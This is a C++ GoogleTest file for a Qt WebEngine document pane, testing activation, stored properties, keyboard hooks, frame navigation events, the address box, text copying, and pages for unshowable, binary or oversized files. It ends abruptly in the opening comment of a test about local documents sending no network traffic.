// The document pane on the real browser engine: first activation, stored properties, navigation
// bookkeeping with frames, the address box and typed keys, copying documents' text, unshowable
// files, layout, saving, and hostile documents (local ones that try to send, web pages that
// loop or raise dialogs) against listeners of the test's own on 127.0.0.1.
#include "pane/WebBrowserEx.h"
#include "LocalListeners.h"
#include "PaneFixture.h"
#include "PaneTestSupport.h"
#include "TestDocuments.h"
#include "common/PropertyStore.h"
#include "common/Twips.h"
#include "common/WaitFor.h"
#include "pane/APIWin.h"
#include "pane/DocumentScheme.h"
#include "pane/KeyboardHooks.h"
#include "pane/PanePage.h"
#include "pane/PaneRead.h"
#include <cerrno>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QApplication>
#include <QClipboard>
#include <QComboBox>
#include <QCursor>
#include <QDeadlineTimer>
#include <QFile>
#include <QImage>
#include <QKeyEvent>
#include <QLineEdit>
#include <QMimeData>
#include <QMouseEvent>
#include <QPushButton>
#include <QShortcut>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QVBoxLayout>
#include <QWebEngineFindTextResult>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineUrlRequestInfo>
#include <QWebEngineView>
#include <gtest/gtest.h>
#include <memory>

using namespace vd::pane;
using vdtest::kLoadTimeoutMs;
using vdtest::PaneTest;
using vdtest::Raised;
using vdtest::showActive;

// The fixture is expected to have shown and activated the window before the body runs, so each
// check here reads state left by that first activation. goHomeRaised_ counts the go-home requests
// the pane raised, the location is the pane's own home page, and the keyboard listener has
// installed the one hook that KeyboardHooks counts.
TEST_F(PaneTest, FirstActivationGoesHomeOnceAndAttachesTheKeyboardListener) {
    EXPECT_EQ(goHomeRaised_, 1);
    EXPECT_TRUE(pane_->activated());
    EXPECT_EQ(pane_->LocationURL(), WebBrowserEx::homePageUrl().toString());
    EXPECT_NE(pane_->keyboardListener(), nullptr);
    EXPECT_EQ(KeyboardHooks::mlngHookCount(), 1);

    // Later activations do nothing.
    QWidget other;
    // Moving the activation to another top-level widget and back gives the pane a second
    // activation. The count must stay at 1, which shows that the go-home step is tied to the first
    // activation only.
    ASSERT_TRUE(showActive(&other));
    ASSERT_TRUE(showActive(window_.get()));
    EXPECT_EQ(goHomeRaised_, 1);

    // The home page is ours: it welcomes the user and explains reading.
    ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument));
    const QString text = QApplication::clipboard()->text();
    EXPECT_TRUE(text.contains(QStringLiteral("Welcome to Varedida"))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("Play whole"))) << text.toStdString();

    // Shutdown switches the listener off, which removes the program's keyboard hook.
    pane_->setKeyboardEventEnabled(false);
    EXPECT_EQ(pane_->keyboardListener(), nullptr);
    EXPECT_EQ(KeyboardHooks::mhHook(), nullptr);
}

// Without the fixture the pane is built, given a layout and read in run mode by hand, so the
// handlers below are connected before the first activation happens.
TEST(PaneActivation, ACancelledGoHomeStaysPut) {
    QTemporaryDir dir;
    const QString page = dir.filePath(QStringLiteral("page.html"));
    QFile f(page);
    f.open(QIODevice::WriteOnly);
    f.write("<p>sentinel</p>");
    f.close();

    QWidget window;
    auto* layout = new QVBoxLayout(&window);
    auto* pane = new WebBrowserEx;
    layout->addWidget(pane);
    // The second argument is the run-mode flag; the run-mode test further down ties the keyboard
    // listener to it. An empty store leaves every property at its default, OpenHomePageAtStart
    // included.
    pane->ReadProperties(vd::PropertyStore(), true);
    int raised = 0;
    QStringList starts;
    // The handler gets the cancel flag by reference, so the pane reads it after the signal
    // returns. Setting it to true must stop the home-page load, and the handler must run exactly
    // once.
    QObject::connect(pane, &WebBrowserEx::IntializeBeforeGoHome, [&](bool& cancel) {
        ++raised;
        cancel = true;
    });
    // Every NewDocumentStart URL is recorded in order. If the cancelled home page had been asked
    // for, it would be the first entry and the comparison with the single navigated file would
    // fail.
    QObject::connect(
        pane, &WebBrowserEx::NewDocumentStart,
        [&](QWebEnginePage*, const QString& url, bool, const QString&, bool&) { starts << url; });
    QSignalSpy complete(pane, &WebBrowserEx::NewDocumentComplete);
    ASSERT_TRUE(showActive(&window));
    EXPECT_EQ(raised, 1);
    // A navigation of our own, waited for: the home page was never asked for before it.
    pane->Navigate(page);
    ASSERT_TRUE(complete.wait(kLoadTimeoutMs));
    EXPECT_EQ(starts, QStringList{QUrl::fromLocalFile(page).toString()});
    // Cancelling the go-home step must not skip the rest of the first activation: the keyboard
    // listener is still attached.
    EXPECT_NE(pane->keyboardListener(), nullptr) << "the listener is attached all the same";
}

// The top window follows the pane into another window of the program: the first activation
// counted is that window's, not the one the pane left.
TEST(PaneActivation, TheTopWindowFollowsThePaneIntoAnotherWindow) {
    // left and joined are two top-level widgets. The pane starts as a child of left, and nothing
    // is shown until the reparenting has been done.
    QWidget left;
    QWidget joined;
    auto* pane = new WebBrowserEx(&left);
    // TopParent works from the widget tree alone: it gives left before ReadProperties runs and
    // still gives left after it.
    EXPECT_EQ(pane->TopParent(), &left) << "found before the pane runs";
    pane->ReadProperties(vd::PropertyStore(), true);
    EXPECT_EQ(pane->TopParent(), &left);
    QObject::connect(pane, &WebBrowserEx::IntializeBeforeGoHome, [](bool& cancel) {
        cancel = true; // no page needed
    });
    // After setParent, TopParent follows the new tree at once. The first activation the pane
    // reacts to must then be joined's, not left's.
    pane->setParent(&joined);
    EXPECT_EQ(pane->TopParent(), &joined);
    // Activating the window the pane has left must not count as the pane's first activation.
    ASSERT_TRUE(showActive(&left));
    EXPECT_FALSE(pane->activated()) << "the window the pane left";
    ASSERT_TRUE(showActive(&joined));
    EXPECT_TRUE(pane->activated());
}

TEST(PaneProperties, StoreOrderDefaultsAndChanges) {
    // Each case pairs a stored map with the five values the pane should report after loading it. A
    // property the map leaves out takes its default, which is true for all five.
    struct Case {
        const char* name;
        QVariantMap stored;
        bool popup, home, address, status, keyboard;
    };
    const Case cases[] = {
        {"empty store: all true", {}, true, true, true, true, true},
        {"the main window's layout",
         {{QStringLiteral("PopupWindowAllowed"), false}},
         false,
         true,
         true,
         true,
         true},
        {"keys in other letter case",
         {{QStringLiteral("addressbarvisible"), false},
          {QStringLiteral("KEYBOARDEVENTENABLED"), false}},
         true,
         true,
         false,
         true,
         false},
        {"a value that is not a Boolean is skipped",
         {{QStringLiteral("StatusBarVisible"), QVariantList{1, 2}}},
         true,
         true,
         true,
         true,
         true},
    };
    for (const Case& c : cases) {
        WebBrowserEx pane;
        // Design mode is used here (false), so no keyboard listener or hook is created while the
        // stored values are checked. Per the cases, keys are matched regardless of letter case,
        // and a stored value that is not a Boolean (a list here) is ignored, so the default stays.
        pane.ReadProperties(vd::PropertyStore::fromVariantMap(c.stored), false);
        EXPECT_EQ(pane.PopupWindowAllowed(), c.popup) << c.name;
        EXPECT_EQ(pane.OpenHomePageAtStart(), c.home) << c.name;
        EXPECT_EQ(pane.AddressBarVisible(), c.address) << c.name;
        EXPECT_EQ(pane.StatusBarVisible(), c.status) << c.name;
        EXPECT_EQ(pane.KeyboardEventEnabled(), c.keyboard) << c.name;
        // Loading does not apply the address bar's visibility; only setting it does.
        EXPECT_FALSE(pane.AddressBox()->isHidden()) << c.name;
    }

    WebBrowserEx pane;
    vd::PropertyStore store;
    // A fresh pane holds only defaults, and WriteProperties stores only values that differ from
    // their default, so the store gets no keys.
    pane.WriteProperties(store);
    EXPECT_TRUE(store.keys().isEmpty()) << "values equal to their default are left out";
    pane.setPopupWindowAllowed(false);
    pane.setAddressBarVisible(false);
    // changedProperties lists property names in the order their setters were called.
    // WriteProperties empties the list again, as the last check shows.
    EXPECT_EQ(pane.changedProperties(), (QStringList{QStringLiteral("PopupWindowAllowed"),
                                                     QStringLiteral("AddressBarVisible")}));
    // Hiding the address bar hides the GO button with the box.
    EXPECT_TRUE(pane.AddressBox()->isHidden());
    EXPECT_TRUE(pane.GoButton()->isHidden());
    pane.WriteProperties(store);
    // The default passed to read is true, so reading false back proves the value really was
    // written and is not just the fallback.
    EXPECT_EQ(store.read(QStringLiteral("PopupWindowAllowed"), true), QVariant(false));
    EXPECT_EQ(store.read(QStringLiteral("AddressBarVisible"), true), QVariant(false));
    EXPECT_TRUE(pane.changedProperties().isEmpty());
}

// In design mode (false) enabling keyboard events records the setting but creates no listener and
// installs no hook. The hook count stays at 0.
TEST(PaneProperties, KeyboardListenerOnlyInRunMode) {
    WebBrowserEx design;
    design.ReadProperties(vd::PropertyStore(), false);
    design.setKeyboardEventEnabled(true);
    EXPECT_EQ(design.keyboardListener(), nullptr);
    EXPECT_EQ(KeyboardHooks::mlngHookCount(), 0);

    WebBrowserEx running;
    running.ReadProperties(vd::PropertyStore(), true);
    running.setKeyboardEventEnabled(true);
    // Enabling twice in run mode must not attach a second listener: the listener collection keeps
    // one entry and the hook count stays at 1.
    running.setKeyboardEventEnabled(true);
    EXPECT_NE(running.keyboardListener(), nullptr);
    EXPECT_EQ(KeyboardHooks::mcolListeners().size(), 1) << "set twice, one listener";
    EXPECT_EQ(KeyboardHooks::mlngHookCount(), 1);
    // Disabling removes the listener, releases the hook (its handle goes back to null) and reports
    // the property as false.
    running.setKeyboardEventEnabled(false);
    EXPECT_EQ(running.keyboardListener(), nullptr);
    EXPECT_EQ(KeyboardHooks::mhHook(), nullptr);
    EXPECT_FALSE(running.KeyboardEventEnabled());
}

TEST_F(PaneTest, FramesAreNotNewDocuments) {
    // a.html and b.html are the frameset's two frames, and c.html is an iframe inside b.html. That
    // gives frames at two depths, which must all be reported without any of them counting as a new
    // document.
    writeFile(QStringLiteral("a.html"), "<html><body>Frame A text</body></html>");
    writeFile(QStringLiteral("b.html"),
              "<html><body>Frame B <iframe src='c.html'></iframe></body></html>");
    writeFile(QStringLiteral("c.html"), "<html><body>Inner frame</body></html>");
    const QString top =
        writeFile(QStringLiteral("frames.html"),
                  "<html><head><title>Frames</title></head><frameset cols='50%,50%'>"
                  "<frame src='a.html' name='fa'><frame src='b.html' name='fb'></frameset></html>");
    // fileUrl and writeFile come from the fixture. The expected URLs are built the same way the
    // pane's events report them, so the comparisons are exact.
    const QString topUrl = fileUrl(top);
    const QString a = fileUrl(dir_.filePath(QStringLiteral("a.html")));
    const QString b = fileUrl(dir_.filePath(QStringLiteral("b.html")));
    const QString c = fileUrl(dir_.filePath(QStringLiteral("c.html")));

    pane_->Navigate(top);
    ASSERT_TRUE(waitNewDocument(topUrl));
    // Frames may still report their completion after the page's.
    ASSERT_TRUE(vd::waitUntil(
        [&] {
            return count(QStringLiteral("DocumentComplete"), a) &&
                   count(QStringLiteral("DocumentComplete"), b) &&
                   count(QStringLiteral("DocumentComplete"), c);
        },
        kLoadTimeoutMs));

    // raised_ holds the pane's events in the order they were raised, with the event name, URL and
    // a frame flag. Only the top page starts a new document; its NewDocumentStart comes before its
    // own BeforeNavigate2.
    EXPECT_EQ(count(QStringLiteral("NewDocumentStart")), 1);
    ASSERT_FALSE(raised_.empty());
    EXPECT_EQ(raised_[0].event, QStringLiteral("NewDocumentStart"));
    EXPECT_EQ(raised_[0].url, topUrl);
    EXPECT_FALSE(raised_[0].frame);
    EXPECT_EQ(raised_[1].event, QStringLiteral("BeforeNavigate2"));
    EXPECT_EQ(raised_[1].url, topUrl);
    // Each frame is announced exactly once with BeforeNavigate2, and none of them raises
    // NewDocumentStart.
    for (const QString& frame : {a, b, c}) {
        EXPECT_EQ(count(QStringLiteral("BeforeNavigate2"), frame), 1) << frame.toStdString();
        EXPECT_EQ(count(QStringLiteral("NewDocumentStart"), frame), 0);
    }
    EXPECT_EQ(count(QStringLiteral("NewDocumentComplete")), 1);
    EXPECT_EQ(count(QStringLiteral("DocumentComplete"), topUrl), 1);
    EXPECT_EQ(pane_->AddressBox()->currentText(), topUrl);
    // After completion the address box shows the top URL, the URL is first in the list, the
    // pending URL is cleared and documentUrl holds the completed document.
    EXPECT_EQ(addressList().first(), topUrl) << "the completed document goes on top of the list";
    EXPECT_TRUE(pane_->pendingUrl().isEmpty());
    EXPECT_EQ(pane_->documentUrl(), topUrl);

    // The same address in other letter case is not listed again; a new one goes on top.
    const QString upper = writeFile(QStringLiteral("FRAMES.HTML"), "<p>other case</p>");
    raised_.clear();
    const int listed = int(addressList().size());
    pane_->Navigate(upper);
    ASSERT_TRUE(waitNewDocument(fileUrl(upper)));
    EXPECT_EQ(addressList().size(), listed);
    const QString fresh = writeFile(QStringLiteral("fresh.html"), "<p>fresh</p>");
    pane_->Navigate(fresh);
    ASSERT_TRUE(waitNewDocument(fileUrl(fresh)));
    EXPECT_EQ(addressList().size(), listed + 1);
    EXPECT_EQ(addressList().first(), fileUrl(fresh));
}

// Three separate files, so each navigation below has a URL of its own to count events against.
TEST_F(PaneTest, ACancelledStartKeepsTheUrlPending) {
    const QString first = writeFile(QStringLiteral("first.html"), "<p>first</p>");
    const QString second = writeFile(QStringLiteral("second.html"), "<p>second</p>");
    const QString third = writeFile(QStringLiteral("third.html"), "<p>third</p>");

    // cancelNextStart_ makes the fixture's NewDocumentStart handler cancel the next start. The
    // pane then keeps the URL as pending and raises nothing more for it.
    cancelNextStart_ = true;
    pane_->Navigate(first);
    ASSERT_TRUE(vd::waitUntil([&] { return count(QStringLiteral("NewDocumentStart")) > 0; },
                              kLoadTimeoutMs));
    EXPECT_EQ(pane_->pendingUrl(), fileUrl(first));
    EXPECT_EQ(count(QStringLiteral("BeforeNavigate2")), 0) << "a cancelled start raises no more";

    // From the address box: not a new document while the URL stays pending.
    pane_->AddressBox()->setEditText(second);
    // Clicking GO with the second file typed loads it: it gets BeforeNavigate2 and
    // DocumentComplete. But while the first URL is still pending it raises no NewDocumentStart or
    // NewDocumentComplete and is not added to the address list.
    pane_->GoButton()->click();
    ASSERT_TRUE(vd::waitUntil(
        [&] { return count(QStringLiteral("DocumentComplete"), fileUrl(second)) > 0; },
        kLoadTimeoutMs));
    EXPECT_EQ(count(QStringLiteral("NewDocumentStart")), 1);
    EXPECT_EQ(count(QStringLiteral("BeforeNavigate2"), fileUrl(second)), 1);
    EXPECT_EQ(count(QStringLiteral("NewDocumentComplete")), 0);
    EXPECT_EQ(pane_->pendingUrl(), fileUrl(first));
    EXPECT_FALSE(addressList().contains(fileUrl(second)));

    // Nor from a clicked link: Navigate2ClickedLink leaves the pending URL as it is.
    const QString link = writeFile(QStringLiteral("link.html"), "<p>link</p>");
    // Setting a link-like status text is what makes IsURLClicked true. Navigate2ClickedLink then
    // loads that status URL without touching the pending one.
    pane_->setStatusText(fileUrl(link));
    ASSERT_TRUE(pane_->IsURLClicked());
    pane_->Navigate2ClickedLink();
    ASSERT_TRUE(
        vd::waitUntil([&] { return count(QStringLiteral("DocumentComplete"), fileUrl(link)) > 0; },
                      kLoadTimeoutMs));
    EXPECT_EQ(count(QStringLiteral("NewDocumentStart")), 1);
    EXPECT_EQ(pane_->pendingUrl(), fileUrl(first));

    // Navigate clears the pending URL.
    pane_->Navigate(third);
    ASSERT_TRUE(waitNewDocument(fileUrl(third)));
    EXPECT_EQ(count(QStringLiteral("NewDocumentStart"), fileUrl(third)), 1);
}

// The address box navigates on GO, Enter and a choice from its list, never because it lost the
// focus with a text that one of its entries holds (a read's focus request does that).
TEST_F(PaneTest, LeavingTheAddressBoxNavigatesNowhere) {
    const QString shown = writeFile(QStringLiteral("shown.html"), "<p>shown</p>");
    pane_->Navigate(shown);
    ASSERT_TRUE(waitNewDocument(fileUrl(shown)));
    ASSERT_TRUE(addressList().contains(fileUrl(shown)));
    QSignalSpy activated(pane_->AddressBox(), &QComboBox::activated);
    raised_.clear();
    QLineEdit* edit = pane_->AddressBox()->lineEdit();
    edit->setFocus(Qt::MouseFocusReason);
    // Focus changes are delivered through the event loop, so the test polls before typing. This
    // keeps the key clicks from landing elsewhere.
    ASSERT_TRUE(vd::waitUntil([&] { return edit->hasFocus(); }, 5000));
    edit->clear();
    QTest::keyClicks(edit, fileUrl(shown));
    // Moving the focus into the browser is the focus loss under test. The checks that follow
    // confirm the box was not activated, no navigation began and nothing is loading.
    pane_->Webbrowser()->setFocus(Qt::OtherFocusReason);
    ASSERT_FALSE(edit->hasFocus());
    // A navigation would have been asked for during the focus change.
    EXPECT_EQ(activated.count(), 0);
    EXPECT_EQ(count(QStringLiteral("BeforeNavigate2")), 0);
    EXPECT_FALSE(pane_->documentLoading());
}

TEST_F(PaneTest, EnterInTheAddressBoxNavigatesAndIsSwallowed) {
    const QString target = writeFile(QStringLiteral("typed.html"), "<p>typed</p>");
    const QString sentinel = writeFile(QStringLiteral("sentinel.html"), "<p>sentinel</p>");
    QLineEdit* edit = pane_->AddressBox()->lineEdit();
    QSignalSpy returnPressed(edit, &QLineEdit::returnPressed);

    // Empty address box: Enter and GO do nothing.
    pane_->AddressBox()->setEditText(QString());
    QTest::keyClick(edit, Qt::Key_Return);
    pane_->GoButton()->click();
    pane_->Navigate(sentinel);
    ASSERT_TRUE(waitNewDocument(fileUrl(sentinel)));
    EXPECT_EQ(count(QStringLiteral("BeforeNavigate2")), 1) << "only the sentinel navigated";

    raised_.clear();
    pane_->Navigate(QStringLiteral("about:blank")); // clears pending for the typed navigation
    ASSERT_TRUE(waitNewDocument(QStringLiteral("about:blank")));
    // The typed text is set straight on the line edit. After Enter the spy must stay at 0 and the
    // text must be unchanged, because the pane consumes the key before the line edit sees it.
    edit->setText(target);
    QTest::keyClick(edit, Qt::Key_Return);
    EXPECT_EQ(returnPressed.count(), 0) << "Enter never reaches the address box";
    EXPECT_EQ(edit->text(), target);
    ASSERT_TRUE(waitNewDocument(fileUrl(target)));
    EXPECT_EQ(pane_->LocationURL(), fileUrl(target));
}

// Unlike the test above, the keys go to the combo box, which has the focus, rather than to its
// line edit directly.
TEST_F(PaneTest, TypingAnAddressAndEnterInTheAddressBoxNavigates) {
    // As a user types: the keys go to the combo box, which has the focus and hands them on to
    // its line edit itself. The listener is attached, as in the program.
    ASSERT_NE(pane_->keyboardListener(), nullptr);
    const QString target = writeFile(QStringLiteral("entered.html"), "<p>entered</p>");
    QComboBox* box = pane_->AddressBox();
    QSignalSpy returnPressed(box->lineEdit(), &QLineEdit::returnPressed);
    pane_->Navigate(QStringLiteral("about:blank"));
    ASSERT_TRUE(waitNewDocument(QStringLiteral("about:blank")));
    box->setFocus(Qt::OtherFocusReason);
    box->lineEdit()->clear();
    // keyClicks sends each character as a key event to the box, and currentText must then read
    // back the whole path before Enter is sent.
    QTest::keyClicks(box, target);
    ASSERT_EQ(box->currentText(), target);
    QTest::keyClick(box, Qt::Key_Return);
    ASSERT_TRUE(waitNewDocument(fileUrl(target)));
    EXPECT_EQ(pane_->LocationURL(), fileUrl(target));
    EXPECT_EQ(returnPressed.count(), 0) << "Enter never reaches the address box";
    // Only one NewDocumentStart for the target proves the Enter was handled once, not also by a
    // second path.
    EXPECT_EQ(count(QStringLiteral("NewDocumentStart"), fileUrl(target)), 1) << "one navigation";
}

TEST_F(PaneTest, KeysWithoutAKeyCodeReachTheirWidgets) {
    // With the pane's keyboard listener attached, letters the key table has no code for
    // (accented, Cyrillic, Arabic, sharp s, the euro sign) are typed as any other.
    ASSERT_NE(pane_->keyboardListener(), nullptr);
    const QString text = QStringLiteral("ab\u00e9\u0439cd\u00df\u20ac\u0639");
    // Keys as the windowing system reports them: the upper-case character's code, and the text.
    auto type = [](QWidget* target, const QString& characters) {
        // Each character goes as a press and release whose key value is the upper-cased
        // character's code and whose text is the character itself. For example, 'a' is sent as
        // Qt::Key_A with text "a". Characters outside the key table get values no table entry
        // matches.
        for (const QChar c : characters)
            QTest::sendKeyEvent(QTest::Click, target, Qt::Key(c.toUpper().unicode()), QString(c),
                                Qt::NoModifier);
    };
    QComboBox* box = pane_->AddressBox();
    box->setFocus(Qt::OtherFocusReason);
    box->lineEdit()->clear();
    type(box, text);
    // The address box belongs to the pane, whose listener sees these keys first. The full text
    // must still arrive unchanged.
    EXPECT_EQ(box->currentText(), text) << "in the address box";

    // A line edit in another top-level window checks that the listener leaves typing outside the
    // pane alone as well.
    QWidget other;
    auto* edit = new QLineEdit(&other);
    ASSERT_TRUE(showActive(&other));
    edit->setFocus(Qt::OtherFocusReason);
    type(edit, text);
    EXPECT_EQ(edit->text(), text) << "in another window";

    // A dead key has neither a code nor text; it reaches its widget all the same.
    int deadKeys = 0;
    // The filter counts key presses of the dead acute that reach the edit. It returns false, so
    // the event goes on to the edit as usual.
    struct Counter : QObject {
        int* n;
        explicit Counter(int* count) : n(count) {}
        bool eventFilter(QObject*, QEvent* e) override {
            if (e->type() == QEvent::KeyPress &&
                static_cast<QKeyEvent*>(e)->key() == Qt::Key_Dead_Acute)
                ++*n;
            return false;
        }
    } counter(&deadKeys);
    edit->installEventFilter(&counter);
    // A dead key is sent as a press with no text. The counter rises only if the event got past the
    // pane's listener to the edit.
    QTest::sendKeyEvent(QTest::Press, edit, Qt::Key_Dead_Acute, QString(), Qt::NoModifier);
    EXPECT_EQ(deadKeys, 1);
    edit->removeEventFilter(&counter);
}

TEST_F(PaneTest, TheBrowserWindowTakesTheFocus) {
    // The view's focus proxy is the inner widget that draws the page. The APIWin lookups must all
    // find this same widget, by its window class, from the pane, and as hWndBrowser.
    QWidget* inner = pane_->Webbrowser()->focusProxy();
    ASSERT_NE(inner, nullptr);
    EXPECT_EQ(APIWin::GetWindowClass(inner), QLatin1String(APIWin::kBrowserWindowClass));
    EXPECT_EQ(APIWin::FindBrowserWindow(pane_), inner);
    EXPECT_EQ(pane_->hWndBrowser(), inner);
    // The top ancestor of the inner widget is the fixture's window, so lookups that walk up from
    // the browser reach the program's window.
    EXPECT_EQ(APIWin::GetTopAncestor(inner), window_.get());

    pane_->AddressBox()->setFocus();
    // The focus is first put in the address box, so moving it to the browser is a real change. A
    // focus request on the pane must land on the inner browser widget, not on the pane itself.
    pane_->setFocus(Qt::OtherFocusReason);
    EXPECT_EQ(QApplication::focusWidget(), inner) << "a focus request lands in the browser";
}

TEST_F(PaneTest, SelectAllAndCopyGiveTheDocumentsText) {
    // An XML file with an entity and UTF-8 accented letters. It is shown as its source, so the
    // expected copy is the source text itself: chopped(1) drops only the final newline, and
    // "&amp;" stays as written.
    const QByteArray xml = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
                           "<note lang=\"en\">\n  <to>Reader</to>\n  <body>Fish &amp; chips "
                           "\xc3\xa9t\xc3\xa9</body>\n</note>\n";
    struct Case {
        const char* name;
        QByteArray content;
        QString expected;
        // exact asks for an equal match. The PDF case only requires the text to appear somewhere
        // in what the viewer copies.
        bool exact;
    };
    const Case cases[] = {
        {"page.html",
         "<html><head><title>T</title></head><body><p>Hello HTML world</p></body></html>",
         QStringLiteral("Hello HTML world"), true},
        {"notes.txt", "Plain text line\nSecond line\n",
         QStringLiteral("Plain text line\nSecond line"), true},
        {"note.xml", xml, QString::fromUtf8(xml).chopped(1), true},
        {"doc.pdf", vdtest::makePdf({QStringLiteral("Hello from the PDF")}),
         QStringLiteral("Hello from the PDF"), false},
    };
    for (const Case& c : cases) {
        const QString path = writeFile(QLatin1String(c.name), c.content);
        pane_->Navigate(path);
        ASSERT_TRUE(waitNewDocument(fileUrl(path))) << c.name;
        EXPECT_EQ(pane_->LocationURL(), fileUrl(path)) << c.name;
        // The clipboard is seeded before each copy, so a copy that writes nothing cannot pass by
        // finding an older document's text.
        QApplication::clipboard()->setText(QStringLiteral("before"));
        // The longer 15 s wait gives the PDF viewer time to produce its text.
        ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument, 15000)) << c.name;
        const QString text = QApplication::clipboard()->text();
        if (c.exact)
            EXPECT_EQ(text, c.expected) << c.name;
        else
            EXPECT_TRUE(text.contains(c.expected)) << c.name << ": " << text.toStdString();

        // With the whole document selected, copying the selection gives the same text.
        if (c.exact) {
            QApplication::clipboard()->setText(QStringLiteral("before"));
            // The whole-document copy has left everything selected, so copying just the selection
            // must give the same text. This is only checked for the exact cases.
            ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::Selection, 10000)) << c.name;
            EXPECT_EQ(QApplication::clipboard()->text(), c.expected) << c.name;
        }
    }
}

TEST_F(PaneTest, AFileTheEngineCannotShowGetsAPageSayingSo) {
    const QString path =
        writeFile(QStringLiteral("report.doc"),
                  QByteArray("\xd0\xcf\x11\xe0\xa1\xb1\x1a\xe1", 8) + QByteArray(600, '\x01'));
    pane_->Navigate(path);
    ASSERT_TRUE(waitNewDocument(fileUrl(path)));
    EXPECT_EQ(pane_->LocationURL(), fileUrl(path));
    // The address still shows the file, not the page shown in its place, and the copied page names
    // both the file and its MIME type.
    EXPECT_EQ(pane_->AddressBox()->currentText(), fileUrl(path));
    ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument));
    const QString text = QApplication::clipboard()->text();
    EXPECT_TRUE(text.contains(QStringLiteral("This document cannot be shown")))
        << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("report.doc")));
    EXPECT_TRUE(text.contains(QStringLiteral("application/msword"))) << text.toStdString();
}

TEST_F(PaneTest, BinaryDataNamedAsTextGetsAPageSayingItIsNotText) {
    struct Case {
        const char* name;
        QByteArray bytes;
        // An empty string means the expected result is the page saying the file is not text.
        // Otherwise it is the exact text the file should show.
        QString shown; // empty: the page saying it is not text
    };
    // A UTF-16 file built by hand: the little-endian byte order mark, then each character's low
    // byte followed by its high byte. For example 'é' (U+00E9) becomes the bytes E9 00.
    QByteArray utf16("\xff\xfe", 2);
    for (const QChar c : QStringLiteral("h\u00e9llo"))
        utf16 += char(c.unicode() & 0xff), utf16 += char(c.unicode() >> 8);
    const Case cases[] = {
        {"program.txt",
         QByteArray("\x7f"
                    "ELF\x02\x01\x01\0\0\0text after",
                    19),
         {}},
        {"late zero.log", QByteArray(5000, 'a') + QByteArray(1, '\0') + "b", {}},
        {"utf16.txt", utf16, QStringLiteral("h\u00e9llo")},
        {"latin1.txt", QByteArray("caf\xe9 cr\xe8me"), QStringLiteral("caf\u00e9 cr\u00e8me")},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const QString path = writeFile(QLatin1String(c.name), c.bytes);
        pane_->Navigate(path);
        ASSERT_TRUE(waitNewDocument(fileUrl(path)));
        EXPECT_EQ(pane_->AddressBox()->currentText(), fileUrl(path));
        // showsNoText must be true exactly for the cases that expect the page saying the file is
        // not text.
        EXPECT_EQ(pane_->showsNoText(), c.shown.isEmpty());
        ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument));
        const QString text = QApplication::clipboard()->text();
        if (c.shown.isEmpty()) {
            EXPECT_TRUE(text.contains(QStringLiteral("this file is not text")))
                << text.toStdString();
            EXPECT_TRUE(text.contains(QLatin1String(c.name))) << text.toStdString();
        } else {
            EXPECT_EQ(text, c.shown);
        }
    }
}

TEST_F(PaneTest, ATextTooLargeToShowOffersItsFirstPart) {
    // Lines of 64 bytes, a little past the largest text shown.
    const qint64 size = DocumentSchemeHandler::kLargestShownText + 64 * 1024;
    QByteArray line(63, 'x');
    line += '\n';
    QByteArray big;
    big.reserve(size);
    big += "FIRSTLINE\n";
    while (big.size() < size)
        big += line;
    big += "LASTLINE\n";
    // The same oversized content under three names. Each must get the too-large page, whichever
    // viewer its extension would otherwise pick.
    for (const char* name : {"big.txt", "big.xml", "big.md"}) {
        SCOPED_TRACE(name);
        const QString path = writeFile(QLatin1String(name), big);
        raised_.clear();
        pane_->Navigate(path);
        ASSERT_TRUE(waitNewDocument(fileUrl(path)));
        EXPECT_EQ(pane_->AddressBox()->currentText(), fileUrl(path));
        EXPECT_TRUE(pane_->showsNoText());
        ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument));
        const QString page = QApplication::clipboard()->text();
        EXPECT_TRUE(page.contains(QStringLiteral("too large to show"))) << page.toStdString();
        // Its size, which must not read as the bound itself.
        EXPECT_TRUE(page.contains(QStringLiteral("holds 16.1 MB of text"))) << page.toStdString();
        EXPECT_TRUE(page.contains(QStringLiteral("texts of up to 16 MB"))) << page.toStdString();
        EXPECT_TRUE(page.contains(QLatin1String(name)));
        EXPECT_TRUE(page.contains(QStringLiteral("varedida-say")));

        // The user follows the link to the first part: the start of the file, as text, in the
        // viewer for long texts.
        raised_.clear();
        // ask runs script in the shown page. Clicking its first link follows the offer of the
        // file's first part.
        ask(QStringLiteral("document.querySelector('a').click()"));
        ASSERT_TRUE(waitNewDocument(fileUrl(path)));
        // The page shown is the long-text viewer's, while the address box still names the file
        // itself.
        EXPECT_TRUE(DocumentSchemeHandler::isLongTextPage(pane_->Document()->url()));
        EXPECT_EQ(pane_->AddressBox()->currentText(), fileUrl(path));
        EXPECT_FALSE(pane_->showsNoText());
        ASSERT_TRUE(copyPaneText(*pane_, PaneCopy::WholeDocument));
        const QString part = QApplication::clipboard()->text();
        EXPECT_TRUE(part.startsWith(QStringLiteral("FIRSTLINE\nxxx")))
            << part.left(40).toStdString();
        EXPECT_FALSE(part.contains(QStringLiteral("LASTLINE")));
        // The content is all ASCII, so characters equal bytes. The part must be no longer than
        // kFirstPartBytes and within 128 of it, and LASTLINE must be cut off.
        EXPECT_LE(part.size(), DocumentSchemeHandler::kFirstPartBytes);
        EXPECT_GT(part.size(), DocumentSchemeHandler::kFirstPartBytes - 128);
    }
    // The largest text that is shown is shown as itself.
    const QString fits =
        writeFile(QStringLiteral("fits.txt"), big.left(DocumentSchemeHandler::kLargestShownText));
    EXPECT_FALSE(DocumentSchemeHandler::isTooLargeToShow(QUrl::fromLocalFile(fits)));
    EXPECT_TRUE(DocumentSchemeHandler::isTooLargeToShow(
        QUrl::fromLocalFile(dir_.filePath(QStringLiteral("big.txt")))));
}

TEST_F(PaneTest, LocalDocumentsSendNothingAnywhere) {
    // An HTTP server and two UDP listeners, all on 127.0.0.1. stun must stay silent through the
